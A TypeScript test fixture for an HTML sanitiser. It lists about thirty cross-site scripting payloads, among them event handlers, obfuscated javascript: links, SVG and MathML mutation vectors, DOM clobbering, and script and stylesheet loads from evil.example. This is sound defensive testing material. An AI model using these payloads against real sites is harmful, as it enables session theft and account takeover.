/**
 * Hostile HTML, one entry per kind of attack, shared by the sanitiser's jsdom test and the
 * browser test. Every payload that manages to run calls `__xss(<its kind>)`; `keeps` is text
 * that must survive sanitising, `href` a link that must survive.
 */
export interface Payload {
  kind: string;
  html: string;
  keeps?: string;
  href?: string;
}

export const PAYLOADS: Payload[] = [
  { kind: 'script tag', html: '<p>协议正文</p><script>__xss("script tag")</script>', keeps: '协议正文' },
  {
    kind: 'script src',
    html: '<script src="https://evil.example/x.js"></script><p>第二段</p>',
    keeps: '第二段',
  },
  { kind: 'img onerror', html: '<img src="x:y" onerror="__xss(\'img onerror\')">' },
  { kind: 'mixed-case handler', html: '<IMG SRC=x:y OnErRoR\n=__xss("mixed-case handler")>' },
  {
    kind: 'details ontoggle',
    html: '<details open ontoggle="__xss(\'details ontoggle\')"><summary>详情</summary>内容</details>',
    keeps: '详情',
  },
  {
    kind: 'video source onerror',
    html: '<video><source src="x:y" onerror="__xss(\'video source onerror\')"></video>',
  },
  {
    kind: 'body onload',
    html: '<body onload="__xss(\'body onload\')"><p>body 内容</p></body>',
    keeps: 'body 内容',
  },
  {
    kind: 'javascript: link',
    html: '<a href="javascript:__xss(\'javascript: link\')">点此查看</a>',
    keeps: '点此查看',
  },
  {
    kind: 'javascript: behind whitespace and control characters',
    html: '<a href=" &#x01;&#x1F;&#9;jav&#x0A;a&#x0D;script:__xss(\'javascript: behind whitespace and control characters\')">控制字符</a>',
    keeps: '控制字符',
  },
  {
    kind: 'entity-encoded javascript:',
    html: '<a href="jav&#x61;script&colon;__xss(\'entity-encoded javascript:\')">实体</a>',
    keeps: '实体',
  },
  {
    kind: 'upper-case JAVASCRIPT:',
    html: '<a href="JaVaScRiPt:__xss(\'upper-case JAVASCRIPT:\')">大写</a>',
    keeps: '大写',
  },
  {
    kind: 'data: link',
    html: '<a href="data:text/html,&lt;script&gt;__xss(\'data: link\')&lt;/script&gt;">数据</a>',
    keeps: '数据',
  },
  { kind: 'vbscript: link', html: '<a href="vbscript:msgbox(1)">vb</a>', keeps: 'vb' },
  {
    kind: 'other schemes and relative targets',
    html: '<a href="tel:10086">电话</a><a href="intent://x#Intent;end">intent</a><a href="//evil.example/x">相对</a><a href="/pages/set/set">站内</a>',
    keeps: '相对',
  },
  {
    kind: 'area javascript:',
    html: '<map name="m"><area shape="rect" coords="0,0,9,9" href="javascript:__xss(\'area javascript:\')"></map>',
  },
  {
    kind: 'iframe srcdoc',
    html: '<iframe srcdoc="&lt;script&gt;parent.__xss(\'iframe srcdoc\')&lt;/script&gt;"></iframe>',
  },
  {
    kind: 'iframe javascript:',
    html: '<iframe src="javascript:parent.__xss(\'iframe javascript:\')"></iframe>',
  },
  {
    kind: 'object and embed',
    html: '<object data="javascript:__xss(\'object and embed\')"></object><embed src="javascript:__xss(\'object and embed\')">',
  },
  {
    kind: 'meta refresh',
    html: '<meta http-equiv="refresh" content="0;url=javascript:__xss(\'meta refresh\')">',
  },
  {
    kind: 'form action',
    html: '<form action="javascript:__xss(\'form action\')"><button>提交</button></form>',
  },
  {
    kind: 'style sheet',
    html: '<style>@import url("https://evil.example/x.css"); .kit-page { display: none }</style><p>样式</p>',
    keeps: '样式',
  },
  { kind: 'svg onload', html: '<svg onload="__xss(\'svg onload\')"><circle r="4"></circle></svg>' },
  {
    kind: 'svg xlink:href',
    html: '<svg><a xlink:href="javascript:__xss(\'svg xlink:href\')"><text y="12">svg 链接</text></a></svg>',
  },
  {
    kind: 'svg animate',
    html: '<svg><animate onbegin="__xss(\'svg animate\')" attributeName="x" dur="1s"></animate></svg>',
  },
  {
    kind: 'svg set href',
    html: '<svg><a><set attributeName="href" to="javascript:__xss(\'svg set href\')"></set><text y="12">set</text></a></svg>',
  },
  {
    kind: 'svg foreignObject',
    html: '<svg><foreignObject><img src="x:y" onerror="__xss(\'svg foreignObject\')"></foreignObject></svg>',
  },
  {
    kind: 'mathml mglyph style',
    html: '<math><mtext><table><mglyph><style><img src="x:y" onerror="__xss(\'mathml mglyph style\')"></style></mglyph></table></mtext></math>',
  },
  {
    kind: 'mathml maction href',
    html: '<math><maction actiontype="statusline" xlink:href="javascript:__xss(\'mathml maction href\')">math</maction></math>',
  },
  {
    kind: 'noscript mutation',
    html: '<noscript><p title="</noscript><img src=x:y onerror=__xss(\'noscript mutation\')>"></p></noscript>',
  },
  {
    kind: 'dom clobbering',
    html: '<img name="getElementById"><img id="cookie" name="cookie"><a id="location" href="https://example.com/">clobber</a><p id="__xss">占位</p>',
    keeps: '占位',
  },
  {
    kind: 'plain link',
    html: '<a href="https://example.com/terms?a=1" target="_self" rel="opener">服务条款</a>',
    keeps: '服务条款',
    href: 'https://example.com/terms?a=1',
  },
];

/** Every payload in one article, each in its own block. */
export const PAYLOAD_ARTICLE = PAYLOADS.map((p) => `<section>${p.html}</section>`).join('\n');
